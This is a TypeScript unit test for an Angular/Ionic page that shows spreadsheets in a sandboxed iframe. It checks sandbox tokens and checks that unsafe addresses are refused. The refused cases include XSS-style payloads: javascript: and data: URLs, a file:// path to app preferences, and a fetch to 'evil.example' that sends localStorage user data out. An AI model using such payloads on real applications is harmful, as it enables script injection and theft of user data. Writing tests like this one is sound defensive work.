/*
 * Opens the sheet viewer with an address as its route parameter and checks what is rendered: a
 * frame with its src and sandbox tokens, or the refusal text. The route is a stub holding just the
 * snapshot, which the page reads once in ngOnInit. The accepted cases differ in origin, which
 * decides whether the frame gets allow-same-origin; the refused ones must leave no frame at all.
 */
import { TestBed } from '@angular/core/testing';
import { ActivatedRoute, convertToParamMap, provideRouter } from '@angular/router';
import { provideIonicAngular } from '@ionic/angular/provide';

import { SHEET_REFUSED_TEXT, SheetIframePage } from './sheet-iframe.page';

/**
 * A null url leaves the parameter out of the map. In the result, a null sandbox means no frame,
 * while a frame without sandbox tokens gives [''], so the two cannot be confused.
 */
async function open(url: string | null) {
  TestBed.configureTestingModule({
    providers: [
      provideIonicAngular(),
      provideRouter([]),
      { provide: ActivatedRoute, useValue: { snapshot: { paramMap: convertToParamMap(url === null ? {} : { url }) } } },
    ],
  });
  const fixture = TestBed.createComponent(SheetIframePage);
  fixture.detectChanges();
  await fixture.whenStable();
  const el: HTMLElement = fixture.nativeElement;
  const frame = el.querySelector('iframe');
  return {
    el,
    src: frame?.getAttribute('src') ?? null,
    sandbox: frame ? (frame.getAttribute('sandbox') ?? '').split(' ').sort() : null,
    refused: el.textContent?.includes(SHEET_REFUSED_TEXT) ?? false,
  };
}

/**
 * Kept in alphabetical order, because open() sorts the tokens it finds and one test compares with
 * this list directly.
 */
const SHEET_TOKENS = ['allow-forms', 'allow-popups', 'allow-popups-to-escape-sandbox', 'allow-scripts'];

describe('SheetIframePage', () => {
  it('loads an https sheet unaltered, in a sandbox that keeps the sheet its own origin', async () => {
    const address = 'https://docs.example.com/d/1/htmlview?a=1&b=2#gid=0';
    const t = await open(address);
    expect(t.src).toBe(address);
    expect(t.sandbox).toEqual([...SHEET_TOKENS, 'allow-same-origin'].sort());
    expect(t.refused).toBe(false);
  });

  it("loads a sheet on the app's own origin without that origin, so it cannot reach the app", async () => {
    const address = `${document.location.origin}/sheets/tower-a.html`;
    const t = await open(address);
    expect(t.src).toBe(address);
    expect(t.sandbox).toEqual(SHEET_TOKENS);
  });

  it.each([
    'javascript:alert(document.domain)',
    'JAVASCRIPT:fetch("//evil.example/?t="+localStorage.user)',
    'data:text/html,<script>parent.alert(1)</script>',
    'file:///data/data/app/shared_prefs.xml',
    'http://evil.example/sheet',
    'not a web address',
  ])('puts %s into no frame and says the sheet cannot be opened', async (address) => {
    const t = await open(address);
    // A null src could also come from a frame without that attribute, so the next check asks for
    // the frame itself.
    expect(t.src).toBeNull();
    expect(t.el.querySelector('iframe')).toBeNull();
    expect(t.refused).toBe(true);
  });

  it('without an address shows nothing and says so', async () => {
    const t = await open(null);
    expect(t.el.querySelector('iframe')).toBeNull();
    expect(t.refused).toBe(true);
  });

  it('has the title "Sheet" and a back control that falls back to the sheets list', async () => {
    const t = await open('https://docs.example.com/x');
    expect(t.el.querySelector('ion-title')?.textContent?.trim()).toBe('Sheet');
    const back = t.el.querySelector('ion-back-button') as unknown as { defaultHref: string };
    expect(back.defaultHref).toBe('/availability-sheets');
  });
});
